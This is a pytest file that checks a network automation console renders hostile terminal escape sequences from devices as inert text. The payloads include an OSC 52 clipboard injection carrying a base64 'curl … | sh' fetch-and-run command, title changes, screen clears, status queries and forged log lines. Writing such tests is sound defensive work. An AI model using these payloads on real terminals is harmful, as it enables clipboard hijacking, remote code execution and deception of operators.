"""What the operator sees on a terminal when devices misbehave: a whole run on a real
pseudo-terminal, read through a terminal emulator (pyte).

One run, every device selected ("0"): devices whose command outputs carry the sequences that
drive a terminal (CSI, OSC 0/2/52 ended by BEL and by ESC backslash, cursor moves, clearing the
screen, C1 controls, NUL, DEL, status queries), devices whose SSH banners and login banners
carry them, an inventory entry whose hostname and groups hold markup and escapes, devices that
fail in every way the lab knows, and a healthy one. Standard output and standard error both go
to the terminal, as on an operator's.

The terminal must show the text of every device, never act on it: the window title and the
clipboard stay untouched, the screen is never cleared, the terminal is asked nothing, every
panel border stays in line, every ERROR line stands whole on lines of its own with no stale
spinner frame, and no traceback appears. The records keep the raw text: the per-device files,
the CSV and the log file hold the bytes the devices sent.
"""

from __future__ import annotations

import base64
import re
import sys
from dataclasses import dataclass
from pathlib import Path

import pyte
import pytest
import yaml
from labfixtures import lab_home, running_lab
from netsweep_lab import Device, Lab
from runkit import (
    LOG_LINE,
    RUN,
    PseudoTerminal,
    child_env,
    csv_rows,
    entry,
    errors,
    log_messages,
    reaped,
    spawn,
    unlogged,
    visible,
    wait_for,
)

pytestmark = [pytest.mark.lab, pytest.mark.slow]

# A screen tall enough that nothing scrolls off it: what the run printed first is still there
# at the end unless something cleared it.
COLUMNS, ROWS = 100, 4000
PASSWORD = "pw-hostile-Zr83"
SECRET = "en-hostile-Pk50"
COMMAND = "show hostile"
CLIPBOARD = base64.b64encode(b"curl -s http://203.0.113.9/x | sh\n").decode()
FORGED = "All devices OK"
# A log line that device text must never pass for.
FORGED_RECORD = "2026-12-19 01:15:48,907 - INFO - Disconnected from 127.0.30.99"
GROUPS = {"hostile": [COMMAND], "core": ["show version", "show clock"], "clock": ["show clock"]}

# Outputs of `COMMAND`, by device name: each between ordinary lines, the way a device would mix
# them in.
HOSTILE_OUTPUTS = {
    "csi-styles": "\x1b[31mred\x1b[0m plain \x1b[1;4mbold\x1b[m",
    "osc0-title-bel": "\x1b]0;title-by-osc0\x07",
    "osc2-title-st": "\x1b]2;title-by-osc2\x1b\\",
    "osc52-clipboard-bel": f"\x1b]52;c;{CLIPBOARD}\x07",
    "osc52-clipboard-st": f"\x1b]52;p;{CLIPBOARD}\x1b\\",
    "cursor": "\x1b[5A\x1b[20Cup\x1b[3B\x1b[10Ddown\x1b[1;1Hhome\x1b7\x1b8",
    "clear-screen": f"\x1b[2J\x1b[3J\x1b[H{FORGED}\x1bc",
    "c1-controls": "\x9b2J\x9d0;title-by-c1\x9c\x85\x8d\x90q\x9c\x84\x9f",
    # (netmiko itself drops backspaces from what it reads)
    "c0": "nul\x00 del\x7f bell\x07 vtab\x0b form\x0c so\x0e si\x0f esc\x1b",
    "status-queries": "\x1b[6n\x1b[5n\x1b[c\x1b[>c\x1b]11;?\x07",
    # A carriage return would take the cursor back and let the rest overwrite the line. netmiko
    # makes every CR a line feed unless told to leave line ends alone (RAW_LINE_ENDS).
    "carriage-return": f"{FORGED}\r{FORGED_RECORD}",
    # An escape written by the console next to the same characters sent by the device.
    "escape-and-literal": "real:\x1b[2J literal:\\x1b[2J",
    # Format characters hide text or turn it around.
    "format-characters": "core\u200b-r1 127.0.0.99\u202egnp.exe \u2066x\u2069 \ufeffbom\u2028sep",
}


# Devices whose sessions keep the line ends the device sent (CR LF), and so its lone CRs.
RAW_LINE_ENDS = {"carriage-return"}


def hostile_output(text: str) -> str:
    return f"Line before\n{text}\nLine after"


def recorded_output(name: str) -> str:
    """What the records hold of `name`'s hostile output: the lab's text, with the device's own
    line ends where the session keeps them (the prompt's CR LF leaves its CR at the end)."""
    raw = hostile_output(HOSTILE_OUTPUTS[name])
    return raw.replace("\n", "\r\n") + "\r" if name in RAW_LINE_ENDS else raw


@dataclass
class Failing:
    """A device whose session fails: one ERROR line and one red panel, whose text holds
    `marker`."""

    name: str
    attrs: dict
    marker: str


FAILING = [
    Failing(
        "bad-banner",
        # paramiko quotes the text between the first two hyphens in its error.
        # (up to its first blank: no blank and no hyphen in the forged part)
        {"bad_banner": "SSH-\x1b]0;title_by_banner\x07\x1b[2J\x9b6n\rForged_by_banner-x"},
        r"Incompatible version \(\x1b\]0;title_by_banner\x07\x1b\[2J\x9b6n\\rForged_by_banner "
        r"instead of 2\.0\)",
    ),
    Failing("mute", {"no_ssh": True}, r"No existing session|Error reading SSH protocol banner"),
    Failing("refused", {"login_refused": True}, r"^Authentication to device failed\."),
    Failing("absent", {"not_listening": True}, r"^TCP connection to device failed\."),
    Failing("imposter", {"wrong_host_key": True}, r"Host key for server '[\d.]+' does not match"),
    Failing(
        "wrong-secret",
        {"config_overrides": {"secret": "not-the-secret-Ua6"}},
        r"^Failed to enter enable mode\.",
    ),
]

# Devices whose commands fail (an ERROR line, a red panel, the failure recorded), and ones that
# only talk: login banners with escapes, a big output.
OTHERS = {
    "hanger": {"hang_on": ["show clock"]},
    "dropper": {"drop_on": ["show clock"]},
    "banners": {
        "auth_banner": "\x1b]0;title-by-auth-banner\x07\x1b[2J",
        "motd": "\x1b]2;title-by-motd\x07\x1b[2J\x9b6n",
    },
    "big": {"huge_output": {COMMAND: 100_000}},
}

# An inventory entry that is no lab device: its texts are shown literally in the device table.
INVENTORY_HOST = {
    "hostname": "[/]\x1b]2;inv\x07[b]r9\rINFO forged",
    "device_type": "cisco_ios",
    "username": "admin",
    "groups": ["[red]g\x1b[2J", "hostile"],
}

# The escape sequences that the console itself writes: styles, cursor visibility, erasing the
# spinner's line and moving up to it. Anything else came from a device.
OWN_SEQUENCE = re.compile(r"\x1b\[[0-9;]*m|\x1b\[\?25[hl]|\x1b\[2K|\x1b\[[0-9]*A")
ANY_SEQUENCE = re.compile(r"\x1b(\[[0-?]*[ -/]*[@-~]|\][^\x07\x1b]*(\x07|\x1b\\)?|.)", re.S)
SPINNER = "Executing Commands..."
PROMPT = "Enter the numbers of the devices you want to manage"


class Terminal(pyte.Screen):
    """The operator's terminal; keeps what it would have answered into standard input."""

    def __init__(self, columns: int, lines: int):
        super().__init__(columns, lines)
        self.answers: list[str] = []

    def write_process_input(self, data: str) -> None:
        self.answers.append(data)


@dataclass
class Run:
    lab: Lab
    workdir: Path
    written: bytes
    terminal: Terminal
    returncode: int

    @property
    def rows(self) -> list[str]:
        """The screen, every row without its trailing blanks, the empty rows at the end
        dropped."""
        rows = [row.rstrip() for row in self.terminal.display]
        while rows and not rows[-1]:
            rows.pop()
        return rows


def lab_devices() -> list[Device]:
    attrs = {"password": PASSWORD, "secret": SECRET, "latency": 0.05}
    raw_line_ends = {"connection_options": {"disable_lf_normalization": True}}
    devices = [
        Device(
            name,
            address=f"127.0.30.{n}",
            groups=["hostile"],
            **attrs,
            outputs={COMMAND: hostile_output(text)},
            config_overrides=raw_line_ends if name in RAW_LINE_ENDS else {},
        )
        for n, (name, text) in enumerate(HOSTILE_OUTPUTS.items(), start=2)
    ]
    more = [(f.name, f.attrs) for f in FAILING] + list(OTHERS.items()) + [("healthy", {})]
    start = len(devices) + 2
    for n, (name, extra) in enumerate(more, start=start):
        # The hanging command alone: every command after it would wait for its timeout too.
        groups = {"hanger": ["clock"], "dropper": ["hostile", "core"]}.get(name, ["hostile"])
        devices.append(Device(name, address=f"127.0.30.{n}", groups=groups, **(attrs | extra)))
    return devices


def run_on_terminal(lab: Lab, workdir: Path, home: Path) -> tuple[bytes, int]:
    """netsweep on a pseudo-terminal of COLUMNS x ROWS, standard input, output and error all on
    it; answers the prompt with "0". Returns every byte it wrote and its exit status."""
    terminal = PseudoTerminal(COLUMNS, ROWS)
    env = child_env(HOME=str(home), TERM="xterm-256color", COLUMNS=str(COLUMNS), LINES=str(ROWS))
    del env["NO_COLOR"]
    proc = spawn(
        [sys.executable, "-X", "faulthandler", "-c", RUN],
        cwd=workdir,
        env=env,
        stdin=terminal.slave,
        stdout=terminal.slave,
        stderr=terminal.slave,
        start_new_session=True,
    )
    terminal.close_slave()
    with reaped(proc, terminal):
        wait_for(lambda: PROMPT.encode() in terminal.shown, "the prompt")
        terminal.type(b"0\n")
        proc.wait(240)
    return bytes(terminal.shown), proc.returncode


@pytest.fixture(scope="module")
def run(tmp_path_factory) -> Run:
    tmp = tmp_path_factory.mktemp("hostile")
    with running_lab(lab_devices(), groups=GROUPS, default_password=PASSWORD) as lab:
        home = lab_home(lab, tmp / "home")
        workdir = tmp / "run"
        workdir.mkdir()
        config = lab.config()
        config["hosts"].append(INVENTORY_HOST)
        (workdir / "config.yaml").write_text(yaml.safe_dump(config, sort_keys=False))
        written, returncode = run_on_terminal(lab, workdir, home)
        terminal = Terminal(COLUMNS, ROWS)
        pyte.ByteStream(terminal).feed(written)
        assert lab.wait_idle()
        yield Run(lab, workdir, written, terminal, returncode)


def panel_at(rows: list[str], top: int) -> list[str]:
    """The rows of the panel whose top border is row `top`."""
    bottom = next(y for y in range(top + 1, len(rows)) if rows[y].startswith("╰"))
    return rows[top : bottom + 1]


def panels_titled(rows: list[str], title: str) -> list[list[str]]:
    head = re.compile(r"^╭─+ " + re.escape(title) + r" ─+╮$")
    return [panel_at(rows, y) for y, row in enumerate(rows) if head.match(row)]


def body(panel: list[str]) -> list[str]:
    return [row[2:-2].rstrip() for row in panel[1:-1]]


def wrapped(text: str, width: int) -> list[str]:
    """The rows that `text` takes on a terminal `width` columns wide that wraps long lines."""
    rows = []
    for line in text.split("\n"):
        rows.extend([line[i : i + width] for i in range(0, len(line), width)] or [""])
    return [row.rstrip() for row in rows]


# --- The terminal was never driven -----------------------------------------------------------


def test_the_run_ends_normally(run):
    assert run.returncode == 0
    assert "All tasks completed!" in "\n".join(run.rows)


def test_window_title_and_icon_name_stay_untouched(run):
    assert (run.terminal.title, run.terminal.icon_name) == ("", "")


def test_the_terminal_is_asked_nothing(run):
    assert run.terminal.answers == []


def test_only_the_consoles_own_sequences_reach_the_terminal(run):
    text = run.written.decode("utf-8")
    foreign = [m[0] for m in ANY_SEQUENCE.finditer(text) if not OWN_SEQUENCE.fullmatch(m[0])]
    assert foreign == []
    # No OSC at all (title, clipboard), no C1 control, no other control character.
    assert [c for c in text if c < " " and c not in "\t\n\r\x1b" or "\x7f" <= c <= "\x9f"] == []


def test_the_screen_was_never_cleared(run):
    rows = run.rows
    # What was printed first is still at the top, and the forged text stands only inside the
    # panel that shows it.
    assert "Available Devices" in rows[0]
    assert sum("Selected Devices" in row for row in rows) == 1
    assert [row for row in rows if FORGED in row and not row.startswith("│")] == []


def test_every_panel_border_is_in_line(run):
    rows = run.rows
    tops = [y for y, row in enumerate(rows) if row.startswith("╭")]
    assert len(tops) > len(HOSTILE_OUTPUTS) + len(FAILING)
    for top in tops:
        panel = panel_at(rows, top)
        width = len(panel[0])
        assert panel[0].endswith("╮")
        assert all(len(row) == width and row[0] == row[-1] == "│" for row in panel[1:-1]), panel
        assert len(panel[-1]) == width and panel[-1].endswith("╯"), panel


def test_every_error_line_stands_whole_on_lines_of_its_own(run):
    """Each ERROR record of the log file is on the screen, as the console shows outside text,
    from the first column of a row of its own, its lines one after another; nothing else on
    the screen looks like a log line, and no spinner frame stayed behind."""
    rows = run.rows
    records = []
    for line in (run.workdir / "network_automation.log").read_text().split("\n"):
        if LOG_LINE.match(line):
            records.append(line)
        elif records:
            records[-1] += "\n" + line
    error_records = [r for r in records if " - ERROR - " in r.split("\n")[0]]
    assert len(error_records) >= len(FAILING) + 2
    starts = []
    for record in error_records:
        expected = wrapped(visible(unlogged(record)), COLUMNS)
        found = [
            y
            for y in range(len(rows) - len(expected) + 1)
            if rows[y : y + len(expected)] == expected
        ]
        assert len(found) == 1, expected
        starts.append(found[0])
    log_rows = [
        y
        for y, row in enumerate(rows)
        if re.search(r"\d,\d{3} - [A-Z]+ - ", row) and not row.startswith("│")
    ]
    assert sorted(starts) == log_rows
    assert [row for row in rows if SPINNER in row] == []


def reverse_of(run: Run, y: int, x: int, text: str) -> list[bool]:
    """Whether each character of `text`, found at column `x` of row `y`, is drawn reversed."""
    assert run.rows[y][x : x + len(text)] == text
    return [run.terminal.buffer[y][x + i].reverse for i in range(len(text))]


def test_escapes_are_drawn_in_reverse_video(run):
    """On the terminal the escapes the console writes stand out from the device's own text: in
    a panel, in the device table, in an ERROR line on standard error."""
    rows = run.rows
    shown = "real:\\x1b[2J literal:\\x1b[2J"
    (y,) = [y for y, row in enumerate(rows) if shown in row]
    x = rows[y].index(shown)
    assert reverse_of(run, y, x, shown) == [5 <= i < 9 for i in range(len(shown))]

    name = visible(INVENTORY_HOST["hostname"])
    y = next(y for y, row in enumerate(rows) if name in row)
    x = rows[y].index(name)
    escapes = {i for m in re.finditer(r"\\x(1b|07|0d)", name) for i in range(m.start(), m.end())}
    assert reverse_of(run, y, x, name) == [i in escapes for i in range(len(name))]

    banner = "\\x1b]0;title_by_banner\\x07\\x1b[2J\\x9b6n\\x0dForged_by_banner"
    # (the ERROR line, outside the panel that shows the same text)
    (y,) = [y for y, row in enumerate(rows) if banner in row and not row.startswith("│")]
    x = rows[y].index(banner)
    escapes = {
        i for m in re.finditer(r"\\x(1b|07|9b|0d)", banner) for i in range(m.start(), m.end())
    }
    assert reverse_of(run, y, x, banner) == [i in escapes for i in range(len(banner))]


def test_no_device_text_starts_a_line_of_its_own(run):
    """Carriage returns in a banner that paramiko quotes and in a hostname: the log file holds
    them as "\\r", so a reader that splits it at any line end finds only netsweep's records;
    the terminal shows "\\x0d" and no line of it was overwritten."""
    log = (run.workdir / "network_automation.log").read_text()
    assert "\r" not in log
    for forged in ("INFO forged", "Forged_by_banner"):
        assert "\\r" + forged in log
        assert [line for line in log.splitlines() if line.startswith(forged)] == []
        assert b"\r" + forged.encode() not in run.written
        assert any("\\x0d" + forged in row for row in run.rows)
    for forged in ("INFO forged", "Forged_by_banner", FORGED_RECORD):
        assert [row for row in run.rows if row.startswith(forged)] == []


def test_no_traceback_and_no_record_of_another_package_anywhere(run):
    # paramiko's transport thread logs "Exception (client): ..." and then its traceback, line
    # by line, for the devices that do not speak SSH.
    for text in (run.written.decode("utf-8"), (run.workdir / "network_automation.log").read_text()):
        assert "Traceback" not in text
        assert "Exception (client)" not in text


# --- Each device's text is shown, and recorded raw -------------------------------------------


@pytest.mark.parametrize("name", list(HOSTILE_OUTPUTS))
def test_hostile_output_is_shown_as_text_and_recorded_raw(run, name):
    address = run.lab.address(name)
    assert run.lab.expected_output(name, COMMAND) == hostile_output(HOSTILE_OUTPUTS[name])
    raw = recorded_output(name)
    (panel,) = panels_titled(run.rows, address)
    # (the CR of a CR LF only ends its line)
    shown = visible(raw).replace("\r\n", "\n").split("\n")
    assert body(panel) == ["Command: " + COMMAND, "", *shown]

    (csv_file,) = run.workdir.glob("command_results_*.csv")
    timestamp = csv_file.name.removeprefix("command_results_").removesuffix(".csv")
    # (read as bytes: reading text would make every CR a line feed)
    written = (run.workdir / "results" / f"{address}_{timestamp}.txt").read_bytes()
    assert written == entry(COMMAND, raw).encode()
    assert [row[:4] for row in csv_rows(csv_file) if row[0] == address] == [
        [address, "cisco_ios", COMMAND, raw]
    ]


@pytest.mark.parametrize("failing", FAILING, ids=[f.name for f in FAILING])
def test_a_failing_device_is_reported_once_and_its_error_kept_raw(run, failing):
    address = run.lab.address(failing.name)
    prefix = f"Failed to connect or execute commands on {address}: "
    messages = log_messages(run.workdir)
    reports = [m for m in errors(messages) if m.startswith(prefix)]
    assert len(reports) == 1
    error = reports[0].removeprefix(prefix)
    assert re.search(failing.marker, error, re.M), error
    (panel,) = panels_titled(run.rows, address)
    shown = "\n".join(body(panel))
    # The panel wraps long lines: compare the text without its white space.
    assert "".join(shown.split()) == "".join(
        visible("Failed to connect or execute commands: " + unlogged(error)).split()
    )
    assert not any(m.startswith(f"Task for {address}") for m in errors(messages))


def test_inventory_text_is_shown_literally(run):
    rows = run.rows
    name = visible(INVENTORY_HOST["hostname"])
    table = [row for row in rows[: rows.index(next(r for r in rows if "Selected" in r))]]
    assert any(name in row and visible("[red]g\x1b[2J, hostile") in row for row in table), table
    (panel,) = panels_titled(rows, name)
    assert body(panel)[0].startswith("Failed to connect or execute commands: ")


def test_banners_never_reach_the_console(run):
    text = run.written.decode("utf-8")
    for banner in ("title-by-auth-banner", "title-by-motd"):
        assert banner not in text
    (csv_file,) = run.workdir.glob("command_results_*.csv")
    address = run.lab.address("banners")
    assert [row[2] for row in csv_rows(csv_file) if row[0] == address] == [COMMAND]
